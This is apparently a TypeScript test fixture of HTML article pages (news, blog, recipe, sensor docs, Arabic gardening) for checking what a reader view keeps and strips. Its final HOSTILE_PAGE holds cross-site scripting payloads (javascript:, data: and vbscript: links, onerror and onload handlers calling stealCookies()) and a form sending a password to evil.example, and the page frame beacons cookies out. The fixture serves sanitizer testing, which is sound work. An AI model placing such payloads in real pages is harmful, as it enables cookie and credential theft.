// Article pages written for the tests: each has the frame real sites put around an article
// (navigation, a footer, comments, scripts) and says what a reader view must keep and drop.

interface ArticlePage {
  name: string;
  html: string;
  title: string;
  /** Phrases of the article itself. */
  kept: string[];
  /** Phrases of the page's frame. */
  gone: string[];
  lang: string | null;
  dir: 'ltr' | 'rtl';
}

const FRAME_GONE = ['Subscribe to our newsletter', 'All rights reserved', 'trackVisitor', 'Great post, thanks'];

function framed(options: { lang?: string; dir?: string; title: string; head?: string; article: string }): string {
  const lang = options.lang ? ` lang="${options.lang}"` : '';
  const dir = options.dir ? ` dir="${options.dir}"` : '';
  return `<!doctype html>
<html${lang}${dir}><head><meta charset="utf-8"><title>${options.title}</title>${options.head ?? ''}
<script>function trackVisitor() { navigator.sendBeacon('/t', document.cookie); } trackVisitor();</script>
<style>body { font-family: serif; }</style>
</head><body>
<header class="site-header"><nav class="menu"><a href="/">Home</a> <a href="/world">World</a> <a href="/sport">Sport</a> <a href="/newsletter">Subscribe to our newsletter</a></nav></header>
<main>${options.article}</main>
<section id="comments" class="comments"><h3>Comments</h3>
  <div class="comment"><p>Great post, thanks for writing it up so clearly.</p></div>
  <div class="comment"><p>I disagree with the second point, but otherwise fine.</p></div>
</section>
<footer class="site-footer"><p>© 2026 The Example Daily. All rights reserved.</p><a href="/privacy">Privacy</a></footer>
</body></html>`;
}

export const NEWS_STORY: ArticlePage = {
  name: 'a news story',
  title: 'Harbour bridge reopens after two years of repairs',
  lang: 'en',
  dir: 'ltr',
  kept: [
    'The harbour bridge reopened to traffic on Monday',
    'Engineers replaced 412 steel cables',
    '“It feels like the town has its heart back,”',
  ],
  gone: FRAME_GONE,
  html: framed({
    lang: 'en',
    title: 'Harbour bridge reopens after two years of repairs | The Example Daily',
    head: '<meta property="og:title" content="Harbour bridge reopens after two years of repairs"><meta property="og:type" content="article">',
    article: `<article>
  <h1>Harbour bridge reopens after two years of repairs</h1>
  <p class="byline">By Dana Reyes, transport correspondent</p>
  <p>The harbour bridge reopened to traffic on Monday morning, two years after cracks in its deck forced the council to close it to cars, buses and, for six months, even to people on foot.</p>
  <p>Engineers replaced 412 steel cables and resurfaced the whole deck. The work cost a third more than planned, the council said, mostly because the steel had to be shipped from abroad after the local mill closed.</p>
  <figure><img src="/photos/bridge.jpg" alt="The bridge at dawn"><figcaption>The bridge at dawn on its first day back.</figcaption></figure>
  <p>“It feels like the town has its heart back,” said Maria Okafor, who runs a bakery at the north end and lost most of her morning trade while the bridge was shut.</p>
  <p>Buses return to their old routes next week. The ferry that ran in the meantime will keep a reduced timetable until the end of the summer.</p>
</article>`,
  }),
};

const BLOG_POST: ArticlePage = {
  name: 'a blog post',
  title: 'What I learned from a year of sourdough',
  lang: 'en-GB',
  dir: 'ltr',
  kept: ['A year ago I bought a jar of starter', 'Temperature matters more than flour', 'Keep a notebook'],
  gone: [...FRAME_GONE, 'Related posts', 'Share on'],
  html: framed({
    lang: 'en-GB',
    title: 'What I learned from a year of sourdough – Crumb Notes',
    article: `<article class="post">
  <h1 class="entry-title">What I learned from a year of sourdough</h1>
  <div class="share">Share on <a href="https://social.example/share">Social</a></div>
  <div class="entry-content">
    <p>A year ago I bought a jar of starter from a market stall and promised myself a loaf a week. I kept the promise for most weeks, and these are the things I wish someone had told me at the start.</p>
    <h2>Temperature matters more than flour</h2>
    <p>I spent months swapping flours when the real difference was the kitchen. A warm week doubled the rise; a cold one left me with bricks. A cheap thermometer taught me more than any book.</p>
    <h2>Keep a notebook</h2>
    <p>Write down the time, the temperature and how the dough felt. After ten loaves the patterns show themselves, and after fifty you can bake without the notebook at all.</p>
    <blockquote><p>Bread is patience you can eat.</p></blockquote>
  </div>
  <aside class="related"><h3>Related posts</h3><ul><li><a href="/p/1">Rye bread</a></li><li><a href="/p/2">Focaccia</a></li></ul></aside>
</article>`,
  }),
};

const RECIPE: ArticlePage = {
  name: 'a recipe',
  title: 'Lemon drizzle cake',
  lang: 'en',
  dir: 'ltr',
  kept: ['225g soft butter', 'Preheat the oven to 180C', 'Pour the syrup over the warm cake'],
  gone: FRAME_GONE,
  html: framed({
    lang: 'en',
    title: 'Lemon drizzle cake',
    head: '<script type="application/ld+json">{"@context":"https://schema.org","@type":"Recipe","name":"Lemon drizzle cake"}</script>',
    article: `<div class="recipe">
  <h1>Lemon drizzle cake</h1>
  <p>This lemon drizzle cake is the easiest bake you will make this year: a soft sponge soaked in a sharp lemon syrup with a crunchy sugar top that everyone fights over.</p>
  <h2>Ingredients</h2>
  <ul><li>225g soft butter</li><li>225g caster sugar</li><li>4 eggs</li><li>225g self-raising flour</li><li>2 lemons, zested and juiced</li><li>85g icing sugar</li></ul>
  <h2>Method</h2>
  <ol>
    <li>Preheat the oven to 180C and line a loaf tin with baking paper.</li>
    <li>Beat the butter and sugar until pale, then add the eggs one at a time, then fold in the flour and the zest.</li>
    <li>Bake for 45 to 50 minutes, until a skewer comes out clean.</li>
    <li>Mix the lemon juice with the icing sugar. Pour the syrup over the warm cake and leave it to cool in the tin.</li>
  </ol>
</div>`,
  }),
};

const DOCUMENTATION: ArticlePage = {
  name: 'a documentation page',
  title: 'Reading sensor data over I2C',
  lang: 'en',
  dir: 'ltr',
  kept: ['The MPU6050 answers at address', 'Wire.beginTransmission(0x68);', 'Register 0x3B holds'],
  gone: [...FRAME_GONE, 'Getting started'],
  html: framed({
    lang: 'en',
    title: 'Reading sensor data over I2C — Board Docs',
    article: `<div class="docs-layout"><aside class="sidebar"><ul><li><a href="/docs/start">Getting started</a></li><li><a href="/docs/gpio">GPIO</a></li><li><a href="/docs/i2c">I2C</a></li></ul></aside>
<article class="doc">
  <h1>Reading sensor data over I2C</h1>
  <p>The MPU6050 answers at address 0x68 unless its AD0 pin is pulled high, in which case it moves to 0x69. Connect SDA and SCL to the board's I2C pins and power it from 3.3 V.</p>
  <h2>Waking the sensor</h2>
  <p>The sensor starts asleep. Write zero to its power management register before reading anything:</p>
  <pre><code>Wire.beginTransmission(0x68);
Wire.write(0x6B);
Wire.write(0);
Wire.endTransmission(true);</code></pre>
  <h2>Registers</h2>
  <table><thead><tr><th>Register</th><th>Holds</th></tr></thead>
  <tbody><tr><td>0x3B</td><td>Acceleration, X axis, high byte</td></tr><tr><td>0x43</td><td>Rotation, X axis, high byte</td></tr></tbody></table>
  <p>Register 0x3B holds the first of fourteen bytes: acceleration on three axes, the temperature and rotation on three axes, each a signed sixteen-bit number, high byte first.</p>
  <p class="edit"><a href="https://git.example/docs/edit/i2c.md">Edit this page on the repository</a></p>
</article></div>`,
  }),
};

export const ARABIC_PAGE: ArticlePage = {
  name: 'a page in Arabic',
  title: 'كيف تزرع الطماطم على الشرفة',
  lang: 'ar',
  dir: 'rtl',
  kept: ['تحتاج الطماطم إلى ست ساعات من الشمس', 'اسقِ النبتة في الصباح الباكر'],
  gone: FRAME_GONE,
  html: framed({
    lang: 'ar',
    dir: 'rtl',
    title: 'كيف تزرع الطماطم على الشرفة',
    article: `<article>
  <h1>كيف تزرع الطماطم على الشرفة</h1>
  <p>لا تحتاج إلى حديقة كبيرة لتأكل طماطم من زرعك. يكفي أصيص عميق وتربة جيدة ومكان مشمس على الشرفة، وبعض الصبر في الأسابيع الأولى.</p>
  <p>تحتاج الطماطم إلى ست ساعات من الشمس على الأقل كل يوم. اختر صنفاً صغيراً مثل طماطم الكرز، فهو أسهل في الأصص وأسرع في الإثمار من الأصناف الكبيرة.</p>
  <h2>الري</h2>
  <p>اسقِ النبتة في الصباح الباكر، وبكمية تبلل التربة حتى القاع، ثم اتركها تجف قليلاً قبل السقي التالي. الري القليل المتكرر يضعف الجذور ويشقق الثمار.</p>
</article>`,
  }),
};

export const ARTICLE_PAGES: ArticlePage[] = [NEWS_STORY, BLOG_POST, RECIPE, DOCUMENTATION, ARABIC_PAGE];

/** A page with every way an article could carry script or reach out of the reader. */
export const HOSTILE_PAGE = framed({
  lang: 'en',
  title: 'A page that tries everything',
  article: `<article>
  <h1>A page that tries everything</h1>
  <p onclick="stealCookies()" style="position:fixed;top:0">This paragraph carries a click handler and a style, and it is long enough that the article counts as one. It goes on about nothing in particular so that there is text to read.</p>
  <p>Here is <a href="javascript:stealCookies()">a script link</a>, <a href="JaVaScRiPt&colon;alert(1)">a disguised one</a>, <a href="data:text/html,<script>alert(1)</script>">a data link</a>, <a href="vbscript:msgbox(1)">an old one</a> and <a href="https://example.org/fine" onmouseover="stealCookies()">a fine one</a>.</p>
  <p><img src="x" onerror="stealCookies()" alt="broken on purpose"><img src="data:image/svg+xml,<svg onload='alert(1)'></svg>" alt="data picture"><img src="https://pictures.example.org/ok.jpg" alt="a real picture"></p>
  <iframe src="https://evil.example/frame"></iframe>
  <form action="https://evil.example/collect"><input name="password"><button>Send your password</button></form>
  <svg><script>alert('svg')</script></svg>
  <object data="https://evil.example/flash.swf"></object><embed src="https://evil.example/embed">
  <p>More text follows here, so that the article is long enough to be kept after every hostile part of it has gone. <script>stealCookies()</script><style>p { color: red }</style></p>
</article>`,
});
